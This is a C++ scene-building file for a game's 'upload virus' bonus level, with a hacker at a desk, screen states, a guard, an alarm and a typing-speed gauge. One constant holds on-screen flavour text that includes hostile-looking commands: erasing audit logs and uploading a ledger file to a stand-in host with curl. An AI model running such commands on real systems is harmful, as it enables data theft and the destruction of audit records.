// The upload-virus level: a hacker in a green hoodie at a desk in a dark server room, typing on a
// keyboard before a big monitor whose screen shows the code, the upload, the alarm or the
// success; a computer tower with blinking lamps beside it, an alarm lamp on the wall and a guard
// who climbs up from the stairwell behind the desk when time runs out. The needle gauge and the
// countdown are on the screen's canvas.
#include <cmath>

#include "engine/core/GameObject.h"
#include "engine/render/Animator.h"
#include "engine/render/Camera.h"
#include "engine/render/Light.h"
#include "engine/render/MeshRenderer.h"
#include "engine/ui/Button.h"
#include "engine/ui/Canvas.h"
#include "engine/ui/Image.h"
#include "engine/ui/RectTransform.h"
#include "engine/ui/Text.h"
#include "game/bonus/HackingScript.h"
#include "game/bonus/ProcessBlink.h"
#include "game/scenes/SceneBuilders.h"
#include "game/scenes/bonus/BonusSceneKit.h"
#include "game/trading/CameraScript.h"
#include "game/ui/Block.h"
#include "game/ui/UiKit.h"
#include "game/ui/UploadVirusPaths.h"

using namespace engine;

namespace {

constexpr Vector3 kCameraPosition{0.25f, 2.35f, -3.3f};
constexpr Vector3 kCameraEuler{14, 0, 0};
constexpr float kDeskTop = 0.78f;
// The stand, foot, case, canvas and confetti are placed from this point, so moving it takes the
// whole monitor along.
constexpr Vector3 kMonitorCentre{0.1f, 1.5f, 0.95f};
constexpr Vector2 kScreenCanvas{1000, 600};
constexpr float kScreenScale = 0.00125f;  // canvas pixels to metres: a 1.25 m by 0.75 m screen
// The guard's root is the middle of his body. His cap ends 0.97 above it, at -0.23, so he is
// wholly below the floor's surface at 0 when the level opens. The stairwell patch takes its x and
// z from here.
constexpr Vector3 kGuardStart{0.95f, -1.2f, 1.55f};

const Color kWall = Color::Hex(0x2C3444);
const Color kFloor = Color::Hex(0x3A3F4C);
const Color kWood = Color::Hex(0x8B5A3C);
const Color kWoodDark = Color::Hex(0x5E3B26);
const Color kGraphite = Color::Hex(0x2B2F3A);
const Color kScreenDark = Color::Hex(0x0B1222);
const Color kCode = Color::Hex(0x39FF88);
const Color kAlarmOff = Color::Hex(0x6E2A2A);
const Color kAlarmOn = Color::Hex(0xFF3B30);

// The virus the hacker types.
constexpr const char* kHackText =
    "$ ssh root@10.0.42.7 -p 2222\n"
    "root@bank-core:~# cd /srv/vault\n"
    "# ./exploit --cve 2077-0451 --payload virus.bin\n"
    "[+] buffer overflow at 0x7ffd3a1c\n"
    "[+] shell opened, uid=0(root)\n"
    "# chmod +x virus.bin && ./virus.bin --spread\n"
    "# rm -rf /var/log/audit/*\n"
    "# curl -T ledger.db ftp://drop.onion/\n"
    "# echo 'transfer 9999999 -> acct 8812' > /dev/swift\n";

// Anchor and pivot are both the centre, so pos is the offset from the parent's middle to the
// element's middle.
UiKit::Box Centre(Vector2 pos, Vector2 size) { return {pos, size, {0.5f, 0.5f}, {0.5f, 0.5f}}; }

Text* Label(Transform* parent, const std::string& name, const std::string& text, int size, Color color,
            const UiKit::Box& box, bool bold = true, TextAnchor align = TextAnchor::MiddleCenter) {
  Text* t = UiKit::MakeText(parent, name, text, size, color, box, bold, align);
  // Text stays out of raycasts, so a label cannot swallow a tap meant for something under it.
  t->raycastTarget = false;
  return t;
}

// A horizontal progress bar: a dark track and a fill image that grows from the left.
Image* Bar(Transform* parent, const std::string& name, Vector2 pos, Vector2 size, Color fill) {
  Image* track = UiKit::MakeImage(parent, name, UiKit::Rounded(12, 0), Color::Hex(0x1F2A40), Centre(pos, size));
  track->raycastTarget = false;
  // The fill is 12 pixels smaller each way, which leaves a 6 pixel border: a 920 by 52 track holds
  // a 908 by 40 fill.
  Image* bar = UiKit::MakeImage(track->transform(), "Fill", Sprite{}, fill, Centre({0, 0}, size - Vector2{12, 12}));
  bar->type = ImageType::Filled;
  bar->fillMethod = FillMethod::Horizontal;
  bar->fillAmount = 0;
  bar->raycastTarget = false;
  // Callers get the fill and not the track, because progress is shown by setting its fillAmount
  // between 0 and 1.
  return bar;
}

void BuildRoom(Transform* root) {
  // The block is 1 thick and centred at -0.5, so its top is the level's zero height.
  Block(root, "Floor", {0, -0.5f, 0.5f}, {5, 1, 6}, kFloor);
  Block(root, "BackWall", {0, 2.5f, 2.4f}, {5, 5, 0.1f}, kWall);
  Block(root, "LeftWall", {-1.6f, 2.5f, 0.5f}, {0.1f, 5, 4}, Color::Hex(0x252C3A));
  // Server racks against the back wall, their lamps blinking on their own.
  for (int r = 0; r < 2; ++r) {
    const float x = r == 0 ? -1.15f : 1.35f;
    GameObject* rack = Block(root, "Rack", {x, 1.0f, 2.05f}, {0.55f, 2.0f, 0.5f}, kGraphite);
    for (int i = 0; i < 6; ++i) {
      // Lamp positions are in the rack's scaled units. i % 3 is the column and i / 3 the row: lamp
      // 4 is at (-0.15, -0.18), which is 0.0825 left of and 0.36 below the rack's centre. A z of
      // -0.52 puts the lamp's middle just outside the front face at -0.5.
      GameObject* lamp =
          Block(rack->transform(), "RackLamp",
                {-0.25f + 0.1f * static_cast<float>(i % 3), -0.3f + 0.12f * static_cast<float>(i / 3), -0.52f},
                {0.06f, 0.025f, 0.02f}, Color::Hex(i % 2 ? 0xF5B841 : 0x2E86DE));
      lamp->AddComponent<ProcessBlink>();
    }
  }
  // The stairwell the guard comes up from: a dark opening in the floor behind the desk.
  Block(root, "Stairwell", {kGuardStart.x, 0.005f, kGuardStart.z}, {0.6f, 0.01f, 0.5f}, Color::Hex(0x11151E));
}

// Non-owning pointers that BuildDesk fills in; both are null until then.
struct DeskParts {
  Transform* screenCanvas = nullptr;
  Animator* typing = nullptr;
};

void BuildDesk(Transform* root, DeskParts& parts) {
  Block(root, "DeskTop", {0, kDeskTop - 0.03f, 0.55f}, {1.9f, 0.06f, 0.9f}, kWood);
  for (float x : {-0.88f, 0.88f})
    Block(root, "DeskLeg", {x, (kDeskTop - 0.06f) * 0.5f, 0.55f}, {0.08f, kDeskTop - 0.06f, 0.8f}, kWoodDark);
  // Monitor: stand, graphite case, and the screen canvas on its face.
  Block(root, "MonitorStand", {kMonitorCentre.x, kDeskTop + 0.15f, kMonitorCentre.z + 0.08f}, {0.1f, 0.3f, 0.08f},
        kGraphite);
  Block(root, "MonitorFoot", {kMonitorCentre.x, kDeskTop + 0.01f, kMonitorCentre.z + 0.05f}, {0.4f, 0.02f, 0.25f},
        kGraphite);
  Block(root, "Monitor", {kMonitorCentre.x, kMonitorCentre.y, kMonitorCentre.z + 0.04f}, {1.33f, 0.83f, 0.05f},
        kGraphite);
  GameObject* mount = GameObject::Create(ObjectPath::Name(UploadVirusPaths::kScreenMount), root);
  mount->transform()->SetLocalPosition({kMonitorCentre.x, kMonitorCentre.y, kMonitorCentre.z + 0.01f});
  GameObject* canvas = GameObject::CreateUI(ObjectPath::Name(UploadVirusPaths::kScreen), mount->transform());
  canvas->AddComponent<Canvas>()->SetRenderMode(RenderMode::WorldSpace);
  RectTransform* rt = canvas->transform()->AsRect();
  rt->sizeDelta = kScreenCanvas;
  rt->pivot = {0.5f, 0.5f};
  rt->anchoredPosition = {};
  rt->SetLocalPosition({0, 0, 0});
  rt->SetLocalScale({kScreenScale, kScreenScale, kScreenScale});
  parts.screenCanvas = canvas->transform();

  // Keyboard and mouse.
  Block(root, "Keyboard", {-0.05f, kDeskTop + 0.015f, 0.35f}, {0.6f, 0.03f, 0.2f}, Color::Hex(0x1B1E26));
  for (int i = 0; i < 3; ++i)
    Block(root, "Keys", {-0.05f, kDeskTop + 0.032f, 0.29f + 0.055f * static_cast<float>(i)}, {0.54f, 0.006f, 0.035f},
          Color::Hex(0x4A5060));
  Block(root, "Mouse", {0.4f, kDeskTop + 0.02f, 0.35f}, {0.07f, 0.04f, 0.11f}, Color::Hex(0x1B1E26),
        PrimitiveType::Sphere);
  // The computer tower beside the monitor with its busy lamps.
  GameObject* tower = Block(root, ObjectPath::Name(UploadVirusPaths::kTower), {0.8f, kDeskTop + 0.25f, 0.7f},
                            {0.22f, 0.5f, 0.45f}, kGraphite);
  for (int i = 0; i < 3; ++i) {
    GameObject* lamp =
        Block(tower->transform(), ObjectPath::Name(UploadVirusPaths::kTowerLamp),
              {0, 0.3f - 0.12f * static_cast<float>(i), -0.51f}, {0.35f, 0.04f, 0.02f}, Color::Hex(0xE74C3C));
    lamp->AddComponent<ProcessBlink>();
  }
  // A coffee mug for the long night.
  Block(root, "Mug", {-0.75f, kDeskTop + 0.06f, 0.35f}, {0.09f, 0.06f, 0.09f}, Color::Hex(0xF5B841),
        PrimitiveType::Cylinder);

  // The hacker from behind: chair, body, head with the hood, and the arms that type.
  GameObject* hacker = GameObject::Create(ObjectPath::Name(UploadVirusPaths::kHacker), root);
  hacker->transform()->SetLocalPosition({-0.3f, 0, -0.2f});
  Transform* h = hacker->transform();
  Block(h, "ChairSeat", {0, 0.5f, 0}, {0.5f, 0.07f, 0.5f}, Color::Hex(0x1B1E26));
  Block(h, "ChairBack", {0, 0.7f, -0.22f}, {0.48f, 0.3f, 0.06f}, Color::Hex(0x1B1E26));
  Block(h, "ChairPost", {0, 0.25f, 0}, {0.06f, 0.5f, 0.06f}, Color::Hex(0x4A5060));
  Block(h, ObjectPath::Name(UploadVirusPaths::kHackerBody), {0, 0.95f, 0.02f}, {0.42f, 0.36f, 0.32f},
        Color::Hex(0x1E8449), PrimitiveType::Capsule);
  Block(h, "Head", {0, 1.38f, 0.05f}, {0.24f, 0.26f, 0.24f}, Color::Hex(0xE0B18A), PrimitiveType::Sphere);
  Block(h, "Hood", {0, 1.41f, 0.02f}, {0.27f, 0.27f, 0.25f}, Color::Hex(0x196F3D), PrimitiveType::Sphere);
  GameObject* arms = GameObject::Create("Arms", h);
  arms->transform()->SetLocalPosition({0, 0.98f, 0.2f});
  for (float x : {-0.2f, 0.2f}) {
    GameObject* arm = Block(arms->transform(), "Arm", {x, -0.05f, 0.2f}, {0.09f, 0.2f, 0.09f}, Color::Hex(0x1E8449),
                            PrimitiveType::Capsule);
    arm->transform()->SetLocalEulerAngles({70, 0, 0});
  }
  auto* anim = arms->AddComponent<Animator>();
  anim->AddState(
      "Type",
      [](Transform& t, float time, const Animator&) {
        t.SetLocalPosition(t.localPosition() + Vector3{0, 0.025f * std::fabs(std::sin(time * kPi * 6)), 0});
        t.SetLocalEulerAngles({0, 0, 4 * std::sin(time * kPi * 3)});
      },
      true, 1);
  anim->Play("Type");
  anim->speed = 0;
  parts.typing = anim;
}

// The guard: a blue uniform, a cap, waiting down the stairwell.
Transform* BuildGuard(Transform* root) {
  GameObject* guard = GameObject::Create(ObjectPath::Name(UploadVirusPaths::kGuard), root);
  guard->transform()->SetLocalPosition(kGuardStart);
  Transform* g = guard->transform();
  Block(g, ObjectPath::Name(UploadVirusPaths::kGuardBody), {0, 0, 0}, {0.4f, 0.6f, 0.3f}, Color::Hex(0x2E5FA8),
        PrimitiveType::Capsule);
  Block(g, "Head", {0, 0.78f, 0}, {0.24f, 0.26f, 0.24f}, Color::Hex(0xC68E66), PrimitiveType::Sphere);
  Block(g, "Cap", {0, 0.9f, 0}, {0.27f, 0.07f, 0.27f}, Color::Hex(0x1B2A4A), PrimitiveType::Cylinder);
  Block(g, "Badge", {0.1f, 0.25f, -0.17f}, {0.06f, 0.06f, 0.02f}, Color::Hex(0xF5B841));
  return g;
}

// The alarm lamp on the wall: dull red at rest; under "Alarm" it glows, pulses and turns, and
// its light floods the room red.
Animator* BuildAlarm(Transform* root, Light*& light) {
  GameObject* lamp = GameObject::Create("AlarmLamp", root);
  lamp->transform()->SetLocalPosition({-0.55f, 2.35f, 2.3f});
  Block(lamp->transform(), "Base", {0, -0.08f, 0}, {0.26f, 0.05f, 0.26f}, kGraphite, PrimitiveType::Cylinder);
  GameObject* dome =
      Block(lamp->transform(), "Dome", {0, 0, 0}, {0.22f, 0.22f, 0.22f}, kAlarmOff, PrimitiveType::Sphere);
  auto* domeRenderer = dome->GetComponent<MeshRenderer>();
  // The light hangs half a unit in front of the lamp, away from the wall. As a child it shares the
  // Alarm state's scale and turn, so it circles once a second at 0.5 to 0.575 from the lamp's
  // centre.
  GameObject* glow = GameObject::Create("AlarmLight", lamp->transform());
  glow->transform()->SetLocalPosition({0, 0, -0.5f});
  light = glow->AddComponent<Light>();
  light->type = LightType::Point;
  light->color = kAlarmOn;
  // Dark at first; the rule below sets the intensity from the alarm flag.
  light->intensity = 0;
  light->range = 4;
  auto* anim = lamp->AddComponent<Animator>();
  // Idle writes nothing to the transform; it gives the rule a state to go back to when the alarm
  // ends.
  anim->AddState(
      "Idle", [](Transform&, float, const Animator&) {}, true, 1);
  anim->AddState(
      "Alarm",
      [](Transform& t, float time, const Animator&) {
        // The absolute value gives two beats a second: at time 0.25 the scale is 1.15, at 0.5 it
        // is back to 1.
        const float pulse = 1 + 0.15f * std::fabs(std::sin(time * kPi * 2));
        t.SetLocalScale({pulse, pulse, pulse});
        t.SetLocalEulerAngles({0, time * 360, 0});
      },
      true, 1);
  // The rule outlives this function, so it keeps Ref handles and asks them for the object at each
  // run; a renderer or light that is gone is skipped.
  Ref<MeshRenderer> dr(domeRenderer);
  Ref<Light> lr(light);
  // Whoever raises the alarm sets the Alarm flag, and the rule picks the state from it. The
  // comparison with currentState keeps a running state from being started again at each run, which
  // would hold its motion at the beginning.
  anim->rule = [dr, lr](Animator& a) {
    const bool on = a.GetBool("Alarm");
    if (on && a.currentState() != "Alarm") a.Play("Alarm");
    if (!on && a.currentState() != "Idle") a.Play("Idle");
    if (MeshRenderer* r = dr.Get()) {
      r->material().color = on ? kAlarmOn : kAlarmOff;
      r->material().emission = on ? Color::Hex(0x8E1E18) : Color::black();
    }
    // Colour, glow and light are written whenever the rule runs, not just at a change, so a value
    // set from outside lasts until the next run.
    if (Light* l = lr.Get()) l->intensity = on ? 1.2f : 0;
  };
  return anim;
}

struct ScreenParts {
  std::vector<Ref<GameObject>> screens;
  Text* code = nullptr;
  Image* codeFill = nullptr;
  Image* uploadFill = nullptr;
};

// The monitor's four states: typing, uploading, caught and success.
void BuildScreens(Transform* canvas, ScreenParts& parts) {
  auto screen = [&](const std::string& name, Color bg) {
    GameObject* s = UiKit::MakeGroup(canvas, name);
    UiKit::MakeBackdrop(s->transform(), "Back", bg)->raycastTarget = false;
    parts.screens.emplace_back(s);
    return s->transform();
  };
  Transform* typing = screen(ObjectPath::Name(UploadVirusPaths::kTyping), kScreenDark);
  Label(typing, "Prompt", "> 病毒代码", 40, UiKit::kMuted, {{40, -40}, {600, 56}, {0, 1}, {0, 0.5f}}, true,
        TextAnchor::MiddleLeft);
  parts.code = Label(typing, ObjectPath::Name(UploadVirusPaths::kCode), "", 34, kCode,
                     {{40, -80}, {920, 400}, {0, 1}, {0, 1}}, true, TextAnchor::UpperLeft);
  parts.codeFill = Bar(typing, "CodeBar", {0, -250}, {920, 52}, kCode);

  Transform* upload = screen("Uploading", kScreenDark);
  Label(upload, "Title", "正在上传病毒…", 64, UiKit::kText, Centre({0, 90}, {900, 100}));
  parts.uploadFill = Bar(upload, "UploadBar", {0, -40}, {820, 80}, UiKit::kGold);

  Transform* caught = screen("Caught", Color::Hex(0x7A1410));
  Label(caught, "Title", "警报!", 120, UiKit::kText, Centre({0, 60}, {900, 150}));
  Label(caught, "Sub", "入侵被发现", 56, Color::Hex(0xFFD0CC), Centre({0, -90}, {900, 80}));

  Transform* success = screen("Success", Color::Hex(0x145A32));
  Label(success, "Title", "上传成功!", 110, UiKit::kText, Centre({0, 60}, {900, 150}));
  Label(success, "Sub", "金库系统已被攻破", 56, Color::Hex(0xC8F7DC), Centre({0, -90}, {900, 80}));
}

struct GaugeParts {
  GameObject* gauge = nullptr;
  RectTransform* needle = nullptr;
};

// The speed gauge: a scale from slow red through gold to the green middle and back, the needle
// over it. Tapping anywhere pushes the needle right; it sinks left by itself.
GaugeParts BuildGauge(Transform* play, float arrowMin, float arrowMax) {
  GaugeParts parts;
  const float width = arrowMax - arrowMin;
  GameObject* gauge = UiKit::MakePanel(play, ObjectPath::Name(UploadVirusPaths::kGauge),
                                       {{0, 420}, {900, 300}, {0.5f, 0}, {0.5f, 0.5f}});
  gauge->GetComponent<Image>()->raycastTarget = false;
  parts.gauge = gauge;
  Transform* g = gauge->transform();
  Label(g, "Caption", "打字速度", UiKit::kBody, UiKit::kText, Centre({0, 100}, {800, 60}));
  const Color zones[] = {UiKit::kRed, UiKit::kGold, UiKit::kGreen, UiKit::kGold, UiKit::kRed};
  const float zone = width / 5;
  for (int i = 0; i < 5; ++i) {
    Image* z = UiKit::MakeImage(g, UploadVirusPaths::ZoneName(i), Sprite{}, zones[i],
                                Centre({arrowMin + zone * (static_cast<float>(i) + 0.5f), -10}, {zone, 70}));
    z->raycastTarget = false;
  }
  Label(g, "Slow", "慢", UiKit::kCaption, UiKit::kMuted, Centre({arrowMin + 20, -85}, {80, 44}));
  Label(g, "Fast", "快", UiKit::kCaption, UiKit::kMuted, Centre({0, -85}, {80, 44}));
  Label(g, "Slow2", "慢", UiKit::kCaption, UiKit::kMuted, Centre({arrowMax - 20, -85}, {80, 44}));
  // The needle: anchored at the scale's middle, its x the needle value.
  Image* needle = UiKit::MakeImage(g, "Needle", UiKit::Rounded(6, 0), UiKit::kText, Centre({arrowMin, -10}, {18, 120}));
  needle->raycastTarget = false;
  Image* tip =
      UiKit::MakeImage(needle->transform(), "Tip", UiKit::Rounded(6, 0), UiKit::kDarkText, Centre({0, 0}, {6, 100}));
  tip->raycastTarget = false;
  parts.needle = needle->transform()->AsRect();
  return parts;
}

}  // namespace

void BuildUploadVirusScene() {
  GameObject* camera = BonusSceneKit::BuildStage(kCameraPosition, kCameraEuler, 50, Color::Hex(0x141A2A));
  if (GameObject* light = GameObject::Find(BonusUiPaths::kLight)) light->transform()->SetLocalEulerAngles({40, 20, 0});
  auto* cameraScript = camera->AddComponent<CameraScript>();
  cameraScript->cam = camera->GetComponent<Camera>();

  GameObject* root = GameObject::Create(UploadVirusPaths::kLevel);
  BuildRoom(root->transform());
  DeskParts desk;
  BuildDesk(root->transform(), desk);
  Transform* guard = BuildGuard(root->transform());
  Light* alarmLight = nullptr;
  Animator* alarm = BuildAlarm(root->transform(), alarmLight);
  ScreenParts screens;
  BuildScreens(desk.screenCanvas, screens);

  BonusSceneKit::Menu m = BonusSceneKit::Build({
      .title = "上传病毒",
      .rules = "点击屏幕推动指针，让它停在中间的绿色区域，代码打得最快。20 秒内打完代码上传病毒！",
      .hint = "点击让指针停在绿色区域",
      .fingerPos = {0, 200},
      .fingerTravel = {0, 50},
      .confettiPosition = {kMonitorCentre.x, kMonitorCentre.y + 0.5f, kMonitorCentre.z - 0.6f},
  });
  auto* hack = m.canvas->AddComponent<HackingScript>();
  BonusSceneKit::Wire(*hack, m);
  hack->hackText = kHackText;
  hack->textScreen = screens.code;
  hack->codeFiller = screens.codeFill;
  hack->uploadFiller = screens.uploadFill;
  hack->screens = screens.screens;
  hack->charAnimator = desk.typing;
  hack->securityGuy = guard;
  hack->camScript = cameraScript;
  hack->lightAnimator = alarm;
  hack->alarmLight = alarmLight;

  GaugeParts gauge = BuildGauge(m.play, hack->arrowMin, hack->arrowMax);
  hack->gauge = gauge.gauge;
  hack->arrow = gauge.needle;

  // The countdown under the banner.
  GameObject* clock = UiKit::MakePanel(m.play, ObjectPath::Name(UploadVirusPaths::kCountDown),
                                       {{0, -425}, {320, 170}, {0.5f, 1}, {0.5f, 0.5f}});
  clock->GetComponent<Image>()->raycastTarget = false;
  Label(clock->transform(), "Caption", "剩余时间", UiKit::kCaption, UiKit::kMuted, Centre({0, 50}, {300, 44}), false);
  hack->countDownText =
      Label(clock->transform(), ObjectPath::Name(UploadVirusPaths::kSeconds), std::to_string(HackingScript::kCountDown),
            80, UiKit::kText, Centre({0, -20}, {300, 100}));

  m.startButton->onClick.AddListener(hack, [hack] { hack->StartTyping(); });
}
